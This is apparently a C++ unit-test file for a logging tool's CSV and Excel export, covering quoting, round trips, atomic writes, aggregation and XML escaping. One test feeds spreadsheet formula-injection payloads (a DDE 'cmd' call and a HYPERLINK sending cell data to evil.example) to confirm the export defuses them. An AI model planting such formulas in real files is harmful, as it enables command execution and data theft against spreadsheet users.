// The spreadsheet export: the text itself, a round trip through Python's csv module for every
// separator and decimal mark, cancelling and failing without leaving a file behind.
#include "core/ops/csvexport.h"
#include "core/ops/exportrows.h"

#include "core/io/logwriter.h"
#include "core/model/datetime.h"
#include "core/ops/channelops.h"
#include "core/ops/xlsxexport.h"
#include "core/text/messages.h"

#include <QBuffer>
#include <QDate>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QLocale>
#include <QProcess>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QXmlStreamReader>

#include <gtest/gtest.h>

#include <cmath>
#include <functional>
#include <limits>

using namespace kav;

namespace {

// Time stamps count in days, so one second is 1/86400 of a day. The samples sit 0.25 * kSecond
// apart, which puts the fourth at exactly midnight.
constexpr double kSecond = 1.0 / 86400.0;

// Five samples a quarter second apart from 4 March 2024 23:59:59.250, so that the day changes;
// names, values and comments that need quoting.
std::unique_ptr<TRecording> Sample() {
    auto rec = std::make_unique<TRecording>();
    const TDateTime start = EncodeDateTime({2024, 3, 4, 23, 59, 59, 250});
    for (int i = 0; i < 5; ++i) rec->TimeAxis.push_back(start + i * 0.25 * kSecond);
    const float x[] = {1.5f, -0.000123456f, 123456.79f, std::numeric_limits<float>::quiet_NaN(), 7e-9f};
    const float e[] = {0, 1, 2, 3, 4};
    auto add = [&rec](const QString& name, char code, const float* v) {
        auto k = std::make_unique<TKanal>(name, code);
        k->SetSampleCount(rec->SampleCount());
        for (int i = 0; i < rec->SampleCount(); ++i) k->WriteSamples().Values()[std::size_t(i)] = v[i];
        k->ValuesChanged();
        rec->Channels.push_back(std::move(k));
    };
    add(QStringLiteral("X \"a\";b,c"), 'B', x);
    add(QStringLiteral("E"), 'E', e);
    rec->Comments = {{QStringLiteral("CHallo; \"Welt\"\r\nZeile 2"), 1},
                     {QString(), 2},
                     {QStringLiteral("A0003.WAV"), 3},
                     {QStringLiteral("Czweiter"), 3}};
    rec->SavedViewFrom = 0;
    rec->SavedViewTo = 4;
    return rec;
}

// Renders the export into memory, so the text can be compared byte for byte. A false result is
// reported as a test failure, while a KavError passes through to the caller, which the range check
// below relies on.
QByteArray Csv(const TRecording& rec, const CsvExportOptions& opt) {
    QBuffer buf;
    buf.open(QIODevice::WriteOnly);
    EXPECT_TRUE(WriteCsv(buf, rec, opt));
    return buf.data();
}

}  // namespace

TEST(CsvExport, TextOfHeaderValuesTimesAndComments) {
    auto rec = Sample();
    CsvExportOptions opt = CsvAllOf(*rec);
    EXPECT_EQ(Csv(*rec, opt).toStdString(),
              "Time;\"X \"\"a\"\";b,c [nT]\";\"E [V/m]\";Comment\r\n"
              "2024-03-04T23:59:59.250;1,5;0;\r\n"
              "2024-03-04T23:59:59.500;0;1;\"Hallo; \"\"Welt\"\"\nZeile 2\"\r\n"
              "2024-03-04T23:59:59.750;123457;2;\r\n"
              "2024-03-05T00:00:00.000;;3;\"0003.WAV\nzweiter\"\r\n"
              "2024-03-05T00:00:00.250;0;4;\r\n");

    // A part of the recording, one channel, comma and point: the decimal comma would split the
    // field and is quoted; local times hold a blank and are quoted as well.
    opt.Channels = {1};
    opt.From = 3;
    opt.To = 4;
    opt.Separator = u',';
    opt.Time = CsvTimeForm::Local;
    opt.Bom = true;
    rec->Channels[1]->WriteSamples().Values()[4] = 4.25f;
    const std::string day = QLocale().toString(QDate(2024, 3, 5), QLocale::ShortFormat).toStdString();
    EXPECT_EQ(Csv(*rec, opt).toStdString(),
              "\xEF\xBB\xBFTime,\"E [V/m]\",Comment\r\n"
              "\"" +
                  day +
                  " 00:00:00,000\",\"3\",\"0003.WAV\nzweiter\"\r\n"
                  "\"" +
                  day + " 00:00:00,250\",\"4,25\",\r\n");

    opt.To = 5;
    EXPECT_THROW(Csv(*rec, opt), KavError);
    // A range that ends before it starts holds no sample: the header alone.
    opt.From = 4;
    opt.To = 2;
    EXPECT_EQ(Csv(*rec, opt).toStdString(), "\xEF\xBB\xBFTime,\"E [V/m]\",Comment\r\n");
}

// The file as a spreadsheet reads it: Python's csv module with the separator, every row back
// with the same items, every value back as the number a log holds.
TEST(CsvExport, RoundTripThroughPythonCsv) {
    const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
    if (python.isEmpty()) GTEST_SKIP() << "python3 is not installed: the round trip through its csv module is skipped";
    auto rec = Sample();
    struct Case {
        QChar separator, decimal;
        bool bom;
        CsvTimeForm time;
    } cases[] = {{u';', u',', false, CsvTimeForm::Iso},
                 {u'\t', u',', true, CsvTimeForm::Local},
                 {u',', u'.', false, CsvTimeForm::Iso},
                 {u',', u',', true, CsvTimeForm::Local}};
    QTemporaryDir dir;
    for (const Case& c : cases) {
        const QString path = dir.filePath(QStringLiteral("values.csv"));
        CsvExportOptions opt = CsvAllOf(*rec);
        opt.Separator = c.separator;
        opt.Decimal = c.decimal;
        opt.Bom = c.bom;
        opt.Time = c.time;
        ASSERT_TRUE(ExportCsvFile(path, *rec, opt));

        QProcess p;
        p.start(python, {QStringLiteral("-c"),
                         QStringLiteral("import csv, json, sys\n"
                                        "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
                                        "    print(json.dumps(list(csv.reader(f, delimiter=sys.argv[2]))))\n"),
                         path, QString(c.separator)});
        ASSERT_TRUE(p.waitForFinished(60000));
        ASSERT_EQ(p.exitCode(), 0) << p.readAllStandardError().toStdString();
        const QJsonArray rows = QJsonDocument::fromJson(p.readAllStandardOutput()).array();
        const QString what = QStringLiteral("separator '%1', decimal '%2'").arg(c.separator, c.decimal);
        ASSERT_EQ(rows.size(), 6) << what.toStdString();
        const QJsonArray head = rows[0].toArray();
        EXPECT_EQ(head[0].toString(), QStringLiteral("Time"));
        EXPECT_EQ(head[1].toString(), QStringLiteral("X \"a\";b,c [nT]"));
        EXPECT_EQ(head[2].toString(), QStringLiteral("E [V/m]"));
        EXPECT_EQ(head[3].toString(), QStringLiteral("Comment"));
        for (int i = 0; i < 5; ++i) {
            const QJsonArray row = rows[i + 1].toArray();
            ASSERT_EQ(row.size(), 4) << what.toStdString() << " row " << i;
            for (int k = 0; k < 2; ++k) {
                const float v = rec->Channels[std::size_t(k)]->Values()[std::size_t(i)];
                QString cell = row[k + 1].toString();
                if (std::isnan(v)) {
                    EXPECT_TRUE(cell.isEmpty());
                    continue;
                }
                bool ok = false;
                const double back = cell.replace(c.decimal, u'.').toDouble(&ok);
                EXPECT_TRUE(ok && back == RoundAsLogged(v)) << what.toStdString() << " " << cell.toStdString();
            }
        }
        EXPECT_EQ(rows[2].toArray()[3].toString(), QStringLiteral("Hallo; \"Welt\"\nZeile 2"));
        EXPECT_EQ(rows[4].toArray()[3].toString(), QStringLiteral("0003.WAV\nzweiter"));
        const QString day = QLocale().toString(QDate(2024, 3, 4), QLocale::ShortFormat);
        EXPECT_EQ(rows[1].toArray()[0].toString(),
                  c.time == CsvTimeForm::Iso ? QStringLiteral("2024-03-04T23:59:59.250")
                                             : day + QStringLiteral(" 23:59:59") + c.decimal + QStringLiteral("250"));
    }
}

// A cancelled or failed export leaves the earlier file as it was and no temporary behind.
TEST(CsvExport, CancelOrFailureKeepsTheOldFile) {
    auto rec = Sample();
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("values.csv"));
    {
        // The enclosing block closes the file before the exports run, so "old" is on disk and no
        // handle is left open on the path.
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("old");
    }
    std::vector<double> seen;
    // The callback agrees to go on until it is told 1, so the cancel comes at the last possible
    // moment, when progress is already complete. Even then the result is false and the old file
    // must stay.
    EXPECT_FALSE(ExportCsvFile(path, *rec, CsvAllOf(*rec), [&seen](double f) {
        seen.push_back(f);
        return f < 1;
    }));
    EXPECT_EQ(seen.front(), 0);
    EXPECT_EQ(seen.back(), 1);
    CsvExportOptions bad = CsvAllOf(*rec);
    // The recording has only channels 0 and 1, so index 7 makes the export throw.
    bad.Channels.push_back(7);
    EXPECT_THROW(ExportCsvFile(path, *rec, bad), KavError);
    EXPECT_THROW(ExportCsvFile(dir.filePath(QStringLiteral("missing/values.csv")), *rec, CsvAllOf(*rec)), KavError);
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    EXPECT_EQ(f.readAll(), QByteArray("old"));
    // Hidden files are listed too, so a leftover temporary with a dot name would also be noticed.
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("values.csv")});
}

// Names and comments from a third party's log stay text in a spreadsheet; negative values
// stay numbers.
TEST(CsvExport, FormulasInNamesAndCommentsStayText) {
    TRecording rec;
    rec.TimeAxis = {EncodeDateTime({2024, 3, 4, 12, 0, 0, 0}), EncodeDateTime({2024, 3, 4, 12, 0, 1, 0})};
    auto k = std::make_unique<TKanal>(QStringLiteral("=cmd|' /C calc'!A0"), '_');
    k->SetSampleCount(2);
    k->WriteSamples().Values() = {-2.5f, 1};
    k->ValuesChanged();
    rec.Channels.push_back(std::move(k));
    rec.Comments = {{QStringLiteral("C=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"), 0},
                    {QStringLiteral("C@SUM(A1:A9)"), 1}};
    rec.SavedViewTo = 1;
    EXPECT_EQ(Csv(rec, CsvAllOf(rec)).toStdString(),
              "Time;\"'=cmd|' /C calc'!A0\";Comment\r\n"
              "2024-03-04T12:00:00.000;-2,5;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"\r\n"
              "2024-03-04T12:00:01.000;1;'@SUM(A1:A9)\r\n");
}

// A converted channel's float noise (78.69 nT is the float 0.78690004 in mG) stays out of the
// export: the CSV holds each value as Save writes it, and the workbook's cell the same number.
TEST(CsvExport, ConvertedChannelIsRoundedAsTheWorkbookHasIt) {
    TRecording rec;
    auto k = std::make_unique<TKanal>(QStringLiteral("X"), 'B');
    const float nT[] = {78.69f, 125.1f, -0.04f, 1234.5f, 99999.5f};
    k->SetSampleCount(5);
    for (int i = 0; i < 5; ++i) {
        rec.TimeAxis.push_back(EncodeDateTime({2024, 3, 4, 12, 0, i, 0}));
        k->WriteSamples().Values()[std::size_t(i)] = nT[i];
    }
    k->ValuesChanged();
    rec.Channels.push_back(std::move(k));
    TViewState view;
    view.SelectedChannel = 0;
    ASSERT_EQ(ConvertTeslaGauss(rec, view), 'b');
    CsvExportOptions opt = CsvAllOf(rec);
    opt.Decimal = u'.';
    const QList<QByteArray> lines = Csv(rec, opt).split('\n');
    ASSERT_EQ(lines.size(), 7);
    const char* const expected[] = {"0.787", "1.251", "0", "12.35", "1000"};
    std::vector<double> csv;
    for (int i = 0; i < 5; ++i) {
        const QByteArray cell = lines[i + 1].split(';')[1];
        EXPECT_EQ(cell.toStdString(), expected[i]) << i;
        csv.push_back(cell.toDouble());
    }

    if (QStandardPaths::findExecutable(QStringLiteral("unzip")).isEmpty()) GTEST_SKIP() << "unzip is not installed";
    QTemporaryDir dir;
    const QString xlsx = dir.filePath(QStringLiteral("values.xlsx"));
    ASSERT_TRUE(ExportXlsxFile(xlsx, rec, opt));
    QProcess unzip;
    unzip.start(QStringLiteral("unzip"), {QStringLiteral("-p"), xlsx, QStringLiteral("xl/worksheets/sheet1.xml")});
    ASSERT_TRUE(unzip.waitForFinished(30000));
    const QString sheet = QString::fromUtf8(unzip.readAllStandardOutput());
    const QRegularExpression cellValue(QStringLiteral("<c r=\"B(\\d+)\"[^>]*><v>([^<]*)</v>"));
    int cells = 0;
    for (auto m = cellValue.globalMatch(sheet); m.hasNext();) {
        const auto match = m.next();
        const int row = match.captured(1).toInt();  // the header is row 1
        ASSERT_TRUE(row >= 2 && row <= 6) << row;
        EXPECT_EQ(match.captured(2).toDouble(), csv[std::size_t(row - 2)]) << row;
        ++cells;
    }
    EXPECT_EQ(cells, 5);
}

namespace {

// One member of a zip file through unzip (empty when unzip is missing or fails).
QByteArray Unzipped(const QString& zip, const QString& member) {
    QProcess unzip;
    unzip.start(QStringLiteral("unzip"), {QStringLiteral("-p"), zip, member});
    if (!unzip.waitForFinished(60000) || unzip.exitCode() != 0) return {};
    return unzip.readAllStandardOutput();
}

// A channel of n samples dt seconds apart from 12:00:00.000, value(i) each, into rec.
void Fill(TRecording& rec, int n, double dt, const std::function<float(int)>& value, const QString& name = "X") {
    if (rec.TimeAxis.empty())
        for (int i = 0; i < n; ++i) rec.TimeAxis.push_back(EncodeDateTime({2024, 3, 4, 12, 0, 0, 0}) + i * dt * kSecond);
    auto k = std::make_unique<TKanal>(name, 'B');
    k->SetSampleCount(n);
    {
        auto w = k->WriteSamples();
        for (int i = 0; i < n; ++i) w.Values()[std::size_t(i)] = value(i);
    }
    rec.Channels.push_back(std::move(k));
}

}  // namespace

// A row per period of the clock: its start, each channel's minimum, mean and maximum of the
// finite samples in it, the comments of the period joined by " | ", checked against a
// recomputation from the samples; a period without a finite value has empty cells.
TEST(CsvExport, RowsByPeriodsHoldMinimumMeanAndMaximum) {
    TRecording rec;
    // 0.4 s apart from 12:00:00.000: periods of 10 s hold 25 samples each.
    Fill(rec, 100, 0.4,
         [](int i) { return i >= 50 && i < 75 ? std::numeric_limits<float>::quiet_NaN() : float(i % 7) * 1.25f; });
    rec.Comments = {{QStringLiteral("Cerste"), 3}, {QStringLiteral("Czweite"), 20}, {QStringLiteral("C=dritte"), 30}};
    CsvExportOptions opt = CsvAllOf(rec);
    opt.Decimal = u'.';
    opt.Aggregate = ExportPeriod::TenSeconds;
    const QList<QByteArray> lines = Csv(rec, opt).split('\n');
    ASSERT_EQ(lines.size(), 6);
    EXPECT_EQ(lines[0], "Time;\"X [nT] min\";\"X [nT] mean\";\"X [nT] max\";Comment\r");
    const char* const starts[] = {"12:00:00.000", "12:00:10.000", "12:00:20.000", "12:00:30.000"};
    for (int p = 0; p < 4; ++p) {
        const QList<QByteArray> cells = lines[p + 1].trimmed().split(';');
        ASSERT_EQ(cells.size(), 5) << p;
        EXPECT_TRUE(cells[0].endsWith(starts[p])) << cells[0].toStdString();
        double lo = 1e9, hi = -1e9, sum = 0;
        int count = 0;
        for (int i = 25 * p; i < 25 * (p + 1); ++i) {
            const float v = rec.Channels[0]->Values()[std::size_t(i)];
            if (std::isnan(v)) continue;
            lo = std::min<double>(lo, v), hi = std::max<double>(hi, v), sum += v, ++count;
        }
        if (count == 0) {
            EXPECT_TRUE(cells[1].isEmpty() && cells[2].isEmpty() && cells[3].isEmpty()) << p;
        } else {
            EXPECT_EQ(cells[1].toDouble(), lo) << p;
            EXPECT_NEAR(cells[2].toDouble(), sum / count, 0.0005) << p;
            EXPECT_EQ(cells[3].toDouble(), hi) << p;
        }
    }
    EXPECT_EQ(lines[1].trimmed().split(';')[4], "\"erste | zweite\"");
    EXPECT_EQ(lines[2].trimmed().split(';')[4], "'=dritte");
}

// A workbook of more samples than a sheet holds is written by the shortest period whose rows fit,
// and says which; a comment longer than a cell holds keeps its first 32767 characters and is
// named; nothing but the workbook is written, in its folder or the temporary one.
TEST(CsvExport, WorkbookByPeriodsAndLongCommentsWithANote) {
    if (QStandardPaths::findExecutable(QStringLiteral("unzip")).isEmpty()) GTEST_SKIP() << "unzip is not installed";
    TRecording rec;
    const int n = int(kXlsxMaxSamples) + 5000;
    Fill(rec, n, 0.1, [](int i) { return float(i % 1000) * 0.5f; });
    const QString longText = QStringLiteral("C") + QString(40000, u'x');
    rec.Comments = {{longText, 12}};
    QTemporaryDir dir, tmp;
    qputenv("TMPDIR", tmp.path().toLocal8Bit());
    const QString xlsx = dir.filePath(QStringLiteral("week.xlsx"));
    QStringList notes;
    CsvExportOptions opt = CsvAllOf(rec);
    EXPECT_EQ(XlsxPeriodFor(rec, opt), ExportPeriod::Second);
    ASSERT_TRUE(ExportXlsxFile(xlsx, rec, opt, {}, &notes));
    qunsetenv("TMPDIR");
    ASSERT_EQ(notes.size(), 2) << notes.join(u'\n').toStdString();
    EXPECT_TRUE(notes[0].contains(QStringLiteral("1s"))) << notes[0].toStdString();
    EXPECT_TRUE(notes[1].contains(QStringLiteral("40000"))) << notes[1].toStdString();
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::NoDotAndDotDot | QDir::AllEntries), QStringList{QStringLiteral("week.xlsx")});
    EXPECT_TRUE(QDir(tmp.path()).entryList(QDir::NoDotAndDotDot | QDir::AllEntries).isEmpty());

    const QByteArray sheet = Unzipped(xlsx, QStringLiteral("xl/worksheets/sheet1.xml"));
    const int periods = (n + 9) / 10;
    EXPECT_EQ(sheet.count("<row "), periods + 1);
    EXPECT_TRUE(sheet.contains("<t>X [nT] min</t>") && sheet.contains("<t>X [nT] mean</t>") &&
                sheet.contains("<t>X [nT] max</t>"));
    const QRegularExpression comment(QStringLiteral("<t>(x+)</t>"));
    const auto m = comment.match(QString::fromUtf8(sheet));
    ASSERT_TRUE(m.hasMatch());
    EXPECT_EQ(m.captured(1).size(), 32767);
}

// The sheet of the nights (a recording over more than a day) writes a channel's name as the
// values' sheet does, whatever the log put in it: both stay well-formed XML.
TEST(CsvExport, WorkbookNightsSheetHoldsAnyChannelName) {
    if (QStandardPaths::findExecutable(QStringLiteral("unzip")).isEmpty()) GTEST_SKIP() << "unzip is not installed";
    TRecording rec;
    const QString name = QStringLiteral("K") + QChar(char16_t(0xFFFF)) + QChar(char16_t(1)) + QStringLiteral("<&");
    Fill(
        rec, 3000, 60, [](int i) { return float(i % 50); }, name);  // two days and more
    QTemporaryDir dir;
    const QString xlsx = dir.filePath(QStringLiteral("nights.xlsx"));
    ASSERT_TRUE(ExportXlsxFile(xlsx, rec, CsvAllOf(rec)));
    for (const char* part : {"xl/worksheets/sheet1.xml", "xl/worksheets/sheet2.xml"}) {
        const QByteArray xml = Unzipped(xlsx, QLatin1String(part));
        QXmlStreamReader r(xml);
        while (!r.atEnd()) r.readNext();
        EXPECT_FALSE(r.hasError()) << part << ": " << r.errorString().toStdString();
        EXPECT_TRUE(xml.contains("K_xFFFF__x0001_&lt;&amp; [nT]")) << part;
    }
}

// The chart sheet's chart is titled, its axes titled with the time and the channels' units, each
// line in its channel's colour, and its value axis does not borrow the cells' decimals; in German
// the sheets, heads and titles are German.
TEST(CsvExport, WorkbookChartIsTitledAndColouredInTheLanguage) {
    if (QStandardPaths::findExecutable(QStringLiteral("unzip")).isEmpty()) GTEST_SKIP() << "unzip is not installed";
    auto rec = Sample();
    rec->Channels[0]->Color = RGB(0x12, 0x34, 0x56);
    rec->DocumentFileName = QStringLiteral("/x/Wohnung.txt");
    QTemporaryDir dir;
    const QString xlsx = dir.filePath(QStringLiteral("c.xlsx"));
    const int before = CurrentLanguage();
    SetCurrentLanguage(LangGerman);
    const bool done = ExportXlsxFile(xlsx, *rec, CsvAllOf(*rec));
    SetCurrentLanguage(before);
    ASSERT_TRUE(done);
    const QString chart = QString::fromUtf8(Unzipped(xlsx, QStringLiteral("xl/charts/chart1.xml")));
    EXPECT_TRUE(chart.contains(QStringLiteral("<a:t>Messwerte von Wohnung.txt</a:t>"))) << chart.toStdString();
    EXPECT_TRUE(chart.contains(QStringLiteral("<a:t>Zeit</a:t>")));
    EXPECT_TRUE(chart.contains(QStringLiteral("<a:t>Messwert [nT, V/m]</a:t>")));
    EXPECT_TRUE(chart.contains(QStringLiteral("<a:srgbClr val=\"123456\"/>")));
    EXPECT_TRUE(chart.contains(QStringLiteral("<c:numFmt formatCode=\"General\" sourceLinked=\"0\"/>")));
    EXPECT_FALSE(chart.contains(QStringLiteral("sourceLinked=\"1\"")));
    const QByteArray workbook = Unzipped(xlsx, QStringLiteral("xl/workbook.xml"));
    EXPECT_TRUE(workbook.contains("<sheet name=\"Werte\"") && workbook.contains("<sheet name=\"Diagramm\""))
        << workbook.toStdString();
    const QByteArray sheet = Unzipped(xlsx, QStringLiteral("xl/worksheets/sheet1.xml"));
    EXPECT_TRUE(sheet.contains("<t>Zeit</t>") && sheet.contains("<t>Kommentar</t>"));
    EXPECT_TRUE(chart.contains(QStringLiteral("Werte!$B$2:$B$6")));
}

// The comment cells by row: comments in sample order are taken as met, comments moved by an edit
// are sorted first; either way a row's comments are joined in list order, CR LF and CR become LF,
// and deleted comments and those outside the rows are left out.
TEST(CsvExport, RowCommentsJoinARowsCommentsInListOrder) {
    struct Case {
        std::vector<std::pair<const char*, int>> comments;  // text with its kind letter, sample
        std::string_view joiner;
        std::vector<std::pair<qint64, std::string>> want;  // row, text
    };
    const std::vector<Case> cases = {
        {{{"Cx", 1}, {"Cy", 1}, {"", 2}, {"Cz\r\nw", 3}, {"Cfar", 9}}, " | ", {{1, "x | y"}, {3, "z\nw"}}},
        {{{"Ca", 2}, {"Cb", 2}, {"Cc\rd", 0}, {"Ce", 1}}, "\n", {{0, "c\nd"}, {1, "e"}, {2, "a\nb"}}},
        {{{"Cb", 2}, {"Ca", 0}, {"Cc", 2}}, "\n", {{0, "a"}, {2, "b\nc"}}},
    };
    for (const Case& c : cases) {
        TRecording rec;
        for (const auto& [text, sample] : c.comments) rec.Comments.AddUtf8(text, sample);
        const TRowComments rows(
            rec, [](int sample) { return sample <= 3 ? qint64(sample) : qint64(-1); }, c.joiner);
        std::vector<std::pair<qint64, std::string>> got;
        for (std::size_t k = 0; k < rows.Size(); ++k) got.emplace_back(rows.Row(k), std::string(rows.Text(k)));
        EXPECT_EQ(got, c.want) << c.comments.front().first;
    }
}
